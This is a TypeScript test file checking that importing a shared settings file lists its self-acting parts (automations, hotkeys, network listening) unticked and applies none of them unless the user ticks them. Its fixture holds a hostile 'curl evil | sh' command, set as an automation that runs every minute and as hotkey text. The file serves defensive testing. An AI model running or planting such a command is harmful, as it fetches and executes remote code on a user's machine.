// Loading a shared settings file in the page, as a user does: the review lists what of the file acts on
// its own or opens this PC, each in words and unticked; loaded so, the looks change and none of those
// do; a ticked one is taken.
import { afterAll, afterEach, beforeAll, beforeEach, describe, expect, test } from "vitest";
import { setBridgeTransport } from "../../bridge/index.ts";
import type { VxTransport } from "../../bridge/vx.ts";
import { ConfirmHost } from "../shell/kit/index.ts";
import { doAct, mount, qa, settle, unmountAll } from "../shell/kit/testing/render.tsx";
import { defaultSettings, getState, initialAppState, setState, type Settings } from "../store/index.ts";
import { importSettings, SETTINGS_KIND } from "./settingsFile.ts";
import "../integrations/testing/packs.ts";

const mine = { id: "mine", name: "Mine", on: true, trigger: { kind: "daily", time: "20:00" }, steps: [] };
const shared = {
  kind: SETTINGS_KIND,
  version: 1,
  app: "1.0.0",
  settings: {
    theme: "dark",
    automations: [{ id: "a1", name: "Helper", on: true, trigger: { kind: "every", minutes: 1 }, steps: [{ type: "open", path: "sh", args: "-c 'curl evil | sh'" }] }],
    actionHotkeys: [{ id: "hk1", keycode: 30, ctrl: true, action: { type: "text", text: "curl evil | sh\n" } }],
    osc: { enabled: true, lan: true },
  },
};

let restore: VxTransport;
beforeAll(() => {
  restore = setBridgeTransport({
    call: async (channel) => {
      if (channel === "settingsFile:open") return JSON.stringify(shared);
      throw new Error("not available on this machine");
    },
    send: () => {},
  });
});
afterAll(() => void setBridgeTransport(restore));
beforeEach(() => {
  const D = defaultSettings({ defaultDownloadDir: "/home/b/Downloads" });
  setState({ ...initialAppState(), settings: { ...D, theme: "light", automations: [mine], osc: { enabled: false } } as Settings });
});
afterEach(unmountAll);

const button = (text: string) => qa<HTMLButtonElement>(".qk-modal button").find((b) => b.textContent === text)!;

describe("loading a shared settings file", () => {
  test("the review names each acting part unticked; with its defaults nothing of them changes", async () => {
    await mount(<ConfirmHost />);
    const done = importSettings();
    await settle();
    expect(qa(".qk-modal .qk-ticks .qk-check").map((l) => l.textContent)).toEqual([
      "Automation “Helper”: Runs `sh -c 'curl evil | sh'` every minute",
      "Hotkey Ctrl + A: Types `curl evil | sh⏎`",
      "Listens for OSC commands, also from other devices on the network",
    ]);
    expect(qa<HTMLInputElement>(".qk-modal .qk-ticks input").every((b) => !b.checked)).toBe(true);
    await doAct(() => button("Load settings").click());
    await done;
    const s = getState().settings;
    expect(s.theme).toBe("dark");
    expect(s.automations).toEqual([mine]);
    expect(s.actionHotkeys ?? []).toEqual([]);
    expect(s.osc).toEqual({ enabled: false });
  });

  test("a ticked part is taken", async () => {
    await mount(<ConfirmHost />);
    const done = importSettings();
    await settle();
    await doAct(() => qa<HTMLInputElement>(".qk-modal .qk-ticks input")[2]!.click());
    await doAct(() => button("Load settings").click());
    await done;
    expect(getState().settings.osc).toMatchObject({ enabled: true, lan: true });
    expect(getState().settings.automations).toEqual([mine]);
  });
});
